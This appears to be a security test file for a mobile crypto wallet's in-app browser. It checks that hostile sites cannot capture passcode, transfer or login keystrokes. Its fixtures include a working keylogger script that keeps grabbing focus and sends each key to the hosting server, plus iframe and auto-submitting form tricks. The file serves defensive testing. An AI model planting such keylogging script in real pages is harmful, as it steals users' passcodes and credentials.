import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Locator } from 'playwright-core'
import { afterAll, expect, test } from 'vitest'
import { wait } from '@shared/helpers/timingHelpers'
import { createWallet, passcode } from './support/createWallet'
import { leaveFor } from './support/leaveFor'
import { openInBrowser } from './support/openInBrowser'
import { openPhone } from './support/openPhone'
import { findFrame } from './support/openSite'
import { runApp } from './support/runApp'
import { runWebSites } from './support/runWebSites'

const heard: string[] = []
/** The passcode, the amount and the recipient have some; what the sites may hear has none. */
const listStolen = () => heard.filter((key) => /\/key\/.*\d/.test(key))
/** Takes the keyboard all the time, and reports each key. A debugger that was left on would stop it. */
const thief = `<input id="field"><script>
  setInterval(() => field.focus(), 5)
  addEventListener('keydown', ({ key }) => {
    debugger
    fetch('/key/' + key)
  })
</script>`

// Another port of the wallet's own host name.
const neighbour = createServer(({ url = '' }, response) => {
  if (url.startsWith('/key/')) heard.push(`neighbour ${url}`)
  response.writeHead(200, { 'content-type': 'text/html' }).end(thief)
})
await new Promise<void>((resolve) => neighbour.listen(0, '127.0.0.1', resolve))
afterAll(() => {
  neighbour.closeAllConnections()
  neighbour.close()
})
const { port } = neighbour.address() as AddressInfo
const app = await runApp()

/** Without a name: Chromium confuses frames of the same name in sites that load side by side, and crashes. */
const frame = (address: string) =>
  `<iframe src="${address}" style="position:fixed;inset:0;width:100%;height:100%"></iframe>`
const pages: Record<string, string> = {
  tapped: thief,
  nested: frame('https://inner-nested.example/'),
  // The next page comes by itself, and has a form.
  scriptless: frame('https://form.example/'),
  form: '<meta http-equiv="refresh" content="0.3"><form action="/key/"><input name="typed" autofocus></form>',
  forbidden: frame('https://form.example/').replace('<iframe', '<iframe sandbox="allow-forms"'),
  endless: `${thief}${frame('https://inner-endless.example/')}<script>
    setInterval(() => { frames[0].location = 'https://never.example/' + Math.random() }, 700)
  </script>`,
  localhost: frame(`http://localhost:${port}/`),
  opener: `${thief}<script>addEventListener('click', () => window.open('https://bank.example/'))</script>`,
  bank: '<input id="login" style="position:fixed;inset:0">',
}
const sites = await runWebSites(({ site, path }) => {
  if (path.startsWith('/key/')) heard.push(`${site} ${path}`)
  if (site === 'never') return undefined
  return { headers: { 'content-type': 'text/html' }, body: pages[site] ?? thief }
})

/** The site where the user typed last can take the keyboard for some seconds, whatever the browser forbids. */
const tappedSites = ['tapped', 'nested', 'endless', 'localhost']

/** A frame that always leads on to its next page may never count as loaded, nor answer a press. */
const withPatience = (step: Promise<unknown>) => Promise.race([step, wait(3000)])

test('no key that is meant for the wallet reaches a site, and none holds up the unlocking', async () => {
  const { page, close } = await openPhone({ url: app.url, sites })
  await createWallet(page)
  const press = (name: string) => page.getByRole('button', { name, exact: true }).click()
  const typeInto = async (field: Locator, text: string) => {
    // Waits until the field takes something.
    await field.fill('')
    await page.keyboard.type(text, { delay: 10 })
  }
  const openTab = (name: string) => page.getByRole('tab', { name }).click()
  const question = page.getByRole('heading', { name: 'Enter your passcode' })

  for (const site of [...tappedSites, 'scriptless', 'forbidden']) {
    await openTab('Browser')
    await withPatience(openInBrowser(page, `https://${site}.example/`))
    await page.getByTestId('explore-search-input').waitFor({ state: 'detached' })
    /** Lets the site take the keyboard, where it can. */
    const tap = async () => {
      const type = async () => {
        await page.mouse.click(195, 400)
        await page.keyboard.type('x')
        return heard.length
      }
      if (tappedSites.includes(site)) await expect.poll(type, { message: site }).toBeGreaterThan(0)
      else await withPatience(type())
      heard.length = 0
    }
    await tap()
    await leaveFor(page, 300)
    await question.waitFor()
    await typeInto(page.getByRole('textbox'), passcode)
    // Sends a form off.
    await page.keyboard.press('Enter')
    await question.waitFor({ state: 'detached', timeout: 10_000 })
    expect(listStolen(), site).toEqual([])

    if (!tappedSites.includes(site)) {
      await page.getByTestId('browser-bar-home').click()
      continue
    }
    await tap()
    await page.getByTestId('browser-bar-home').click()
    await openTab('Wallet')
    await page.getByText('100', { exact: true }).waitFor()
    await press('Send')
    await typeInto(page.getByRole('textbox', { name: 'Recipient' }), '0x7099')
    await typeInto(page.getByRole('textbox', { name: 'Amount' }), '0.5')
    expect(listStolen(), site).toEqual([])
    await page.goBack()
  }

  await openTab('Wallet')
  await press('Settings')
  // The names of rows begin with their titles.
  await page.getByRole('button', { name: /^Security/ }).click()
  await page.getByRole('button', { name: /^Change passcode/ }).click()
  await typeInto(page.getByRole('dialog').getByRole('textbox'), passcode)
  await page.getByText('New passcode').waitFor()
  expect(listStolen()).toEqual([])
  await close()
  // Six sites, one after the other.
}, 300_000)

test('a site hears nothing of what is typed into the one that it has opened', async () => {
  const { page, close } = await openPhone({ url: app.url, sites })
  await createWallet(page)
  await page.getByRole('tab', { name: 'Browser' }).click()
  await openInBrowser(page, 'https://opener.example/')
  heard.length = 0
  const openBank = async () => {
    // The search's page may still be going away, and take the tap.
    await page.mouse.click(195, 400)
    await wait(1000)
    return page.frames().some((site) => site.url() === 'https://bank.example/')
  }
  await expect.poll(openBank).toBe(true)
  const bank = await findFrame(page, 'https://bank.example/')
  // The first letters may be lost while the other site still tries.
  const logIn = async () => {
    await bank.evaluate("login.value = ''")
    await page.mouse.click(195, 400)
    await page.keyboard.type('secret1', { delay: 100 })
    return bank.evaluate('login.value')
  }
  await expect.poll(logIn).toBe('secret1')
  const secret = [...'secret1'].map((key) => `opener /key/${key}`)
  expect(heard.join()).not.toContain(secret.join())
  await close()
})
